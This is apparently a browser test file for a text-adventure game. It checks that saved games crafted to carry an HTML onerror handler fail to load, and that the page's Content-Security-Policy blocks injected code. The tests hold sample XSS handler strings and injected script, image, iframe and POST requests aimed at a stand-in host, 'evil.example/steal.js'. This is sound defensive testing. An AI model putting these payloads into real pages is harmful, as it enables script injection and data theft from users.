// The page against a crafted saved game and under its Content-Security-Policy.
// A save holding a handler in any of its texts fails to load and none of it
// reaches the page; a save of the whole game, played to an ending, loads.
// The page plays, switches tabs, restyles and sends its error report with no
// violation of its policy, and the policy blocks what it is there to block.
import { describe, expect, it } from 'vitest';
import { memoryStorage } from '../platform/fake.ts';
import { idnameFor } from '../runtime/define.ts';
import { outputState } from '../runtime/output.ts';
import { pagePolicy } from '../frontend/outside/content-policy.ts';
import { writeSave } from '../frontend/save/records.ts';
import { settings } from '../frontend/settings.ts';
import { startHeadlessGame } from '../test/headless-game.ts';
import { ENDINGS, playSteps, road, stepsOf } from '../test/whole-game-road.ts';
import { outputText, passTime, selectTab, typeCommand } from './browser.ts';
import { reloadOnSaveWith, takeErrors as takeErrorsOf, takeReport as takeReportOf, type CraftedRecord } from './crafted-save.ts';
import { gameForEachTest } from './game-session.ts';

const SECOND_MS = 1000;

declare global {
  interface Window {
    violations?: string[];
    ran?: string[];
  }
}

/** Runs in the page before the app: each violation of its policy, as the page itself hears of it. */
function listenForViolations(): void {
  document.addEventListener('securitypolicyviolation', (event) => {
    (window.violations ??= []).push(event.effectiveDirective + ' ' + event.blockedURI);
  });
}

const game = gameForEachTest({ beforeApp: listenForViolations });

const violations = () => game.page.evaluate(() => window.violations ?? []);

const takeErrors = (expected: (error: string) => boolean) => takeErrorsOf(game, expected);
const takeReport = () => takeReportOf(game);

const HANDLER = '<img src=x onerror="document.title=\'injected\'">';
const GURNEYS = idnameFor('gurneys');

describe('a saved game crafted to carry a handler', () => {
  it.each<[string, CraftedRecord, string]>([
    ['a thing\'s alias', { record: GURNEYS + '.alias=string:' + HANDLER }, GURNEYS + '.alias'],
    ['a thing\'s look', { record: GURNEYS + '.look=string:Tipped over. ' + HANDLER }, GURNEYS + '.look'],
    ['a room\'s description', { record: idnameFor('operating room') + '.description=string:' + HANDLER }, idnameFor('operating room') + '.description'],
    ['an item of a list (the verbs of a menu)', { record: GURNEYS + '.displayverbs=stringlist:2', subKeys: [['_0', 'Look at'], ['_1', HANDLER]] },
      GURNEYS + '.displayverbs'],
    ['a dictionary key', { record: GURNEYS + '.notes=stringdictionary:1', subKeys: [['_k0', HANDLER], ['_v0', 'x']] }, GURNEYS + '.notes'],
  ])('in %s fails to load, runs nothing, and a new game begins', async (_where, crafted, label) => {
    const { page } = game;
    await reloadOnSaveWith(page, crafted);
    expect(await takeReport()).toEqual(['Failed to load game: The save holds markup the game never prints in ' + label + ': ' + HANDLER]);
    expect(await page.locator('.confirmDialog').innerText()).toContain('Send error report?');
    expect(await outputText(page)).toContain('Open your eyes');
    expect(await outputText(page)).not.toContain('> open my eyes');
    expect([await page.title(), await violations()]).toEqual(['Game (Mobile)', []]);
  });
});

describe('a saved game of the whole road, through the heart room to an ending', () => {
  it('loads: the transcript is shown again and play goes on at the ending', async () => {
    playSteps(startHeadlessGame(), stepsOf(road(ENDINGS.Inferno!.choices)));
    const storage = memoryStorage();
    writeSave(storage, { output: outputState.allOutput, commandLog: null });
    const { page } = game;
    await page.evaluate((entries) => {
      localStorage.clear();
      for (const [key, value] of entries) localStorage.setItem(key, value);
    }, [...storage.entries]);
    await page.reload();
    await passTime(page, SECOND_MS);
    // The text as read, whether or not the page has laid out the long transcript's blocks out of sight.
    const paneText = async () => (await page.locator('#divOutput').textContent()) ?? '';
    const shown = await paneText();
    expect(shown).toContain('You have achieved the Inferno ending.');
    expect(shown).toContain('> x mirror');
    await typeCommand(page, 'look');
    expect((await paneText()).slice(shown.length)).toContain('You have achieved the Inferno ending.');
    expect(await violations()).toEqual([]);
  });
});

describe('the error report\'s question', () => {
  it('is answered by no stray Enter, and no by Escape: nothing is sent', async () => {
    const { page } = game;
    const sent: string[] = [];
    page.on('request', (request) => {
      if (request.url() === settings.errorReportUrl) sent.push(request.method());
    });
    await reloadOnSaveWith(page, { record: GURNEYS + '.alias=string:' + HANDLER });
    expect(await takeReport()).toEqual([expect.stringMatching(/^Failed to load game: /)]);
    const question = page.locator('.confirmDialog');
    await page.keyboard.press('Enter');
    await passTime(page, SECOND_MS);
    expect(await question.isVisible()).toBe(true);
    await page.keyboard.press('Escape');
    await question.waitFor({ state: 'detached' });
    await passTime(page, SECOND_MS);
    expect(sent).toEqual([]);
  });
});

describe('the page under its policy', () => {
  it('plays, switches tabs, shows its pictures, restyles and sends its report with no violation', async () => {
    const { page } = game;
    expect(await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')).toBe(pagePolicy());
    for (const line of ['open my eyes', 'take sheet', 'take scalpel', 'x gurneys']) await typeCommand(page, line);
    await passTime(page, SECOND_MS);
    for (const tab of ['selectTabInventory', 'selectTabObjects', 'selectTabExits', 'selectTabMore'] as const) await selectTab(page, tab);
    // The logos load lazily once their screen shows, so wait for their decoding before asking.
    const logos = await page.locator('#aboutContent img').evaluateAll((pictures) =>
      Promise.all(pictures.map((picture) => (picture as HTMLImageElement).decode().then(() => (picture as HTMLImageElement).naturalWidth > 0, () => false))),
    );
    expect(logos).toEqual([true, true]);
    await page.click('#button-options');
    await page.selectOption('#fontOptions', 'serif');
    await page.selectOption('#fontSize', '18');
    await selectTab(page, 'selectTabGame');
    await passTime(page, SECOND_MS);
    expect(await page.locator('#divOutput span').first().evaluate((span) => getComputedStyle(span).fontFamily)).toBe('serif');

    await page.route(settings.errorReportUrl, (route) => route.fulfill({ status: 200, headers: { 'Access-Control-Allow-Origin': '*' }, body: '' }));
    await reloadOnSaveWith(page, { record: GURNEYS + '.alias=string:' + HANDLER });
    const confirmed = page.waitForEvent('dialog', (dialog) => dialog.message() === 'Error report sent successfully.');
    await page.getByRole('button', { name: 'Yes' }).click();
    await confirmed;
    expect(await takeReport()).toEqual([expect.stringMatching(/^Failed to load game: /), 'Error report sent successfully.']);
    expect(await violations()).toEqual([]);
  });

  it('blocks an injected handler and script, and whatever would load or post elsewhere', async () => {
    const { page } = game;
    await page.route('https://www.youtube.com/**', (route) => route.fulfill({ status: 200, contentType: 'text/html', body: '<p>player</p>' }));
    await page.evaluate(async () => {
      const ran = (what: string) => `(window.ran ??= []).push('${what}')`;
      const pane = document.getElementById('divOutput')!;
      const picture = document.createElement('div');
      picture.innerHTML = `<img src="img/icon.svg" onload="${ran('handler')}">`;
      const loaded = new Promise((done) => picture.firstElementChild!.addEventListener('load', done));
      pane.append(picture);
      await loaded;
      const script = document.createElement('script');
      script.textContent = ran('inline script');
      document.body.append(script);
      const foreign = document.createElement('script');
      foreign.src = 'https://evil.example/steal.js';
      document.body.append(foreign);
      pane.insertAdjacentHTML('beforeend', '<img src="https://evil.example/eye.png"><iframe src="https://evil.example/"></iframe>');
      pane.insertAdjacentHTML('beforeend', '<iframe src="https://www.youtube.com/embed/x"></iframe>');
      await fetch('https://evil.example/post', { method: 'POST' }).catch(() => {});
    });
    await passTime(page, SECOND_MS);
    expect(await page.evaluate(() => window.ran ?? [])).toEqual([]);
    expect(new Set(await violations())).toEqual(new Set([
      'script-src-attr inline', 'script-src-elem inline', 'script-src-elem https://evil.example/steal.js',
      'img-src https://evil.example/eye.png', 'frame-src https://evil.example', 'connect-src https://evil.example/post',
    ]));
    const refusals = takeErrors((error) => error.startsWith('console: '));
    expect(refusals.filter((refusal) => !refusal.includes('Content Security Policy'))).toEqual([]);
  });
});
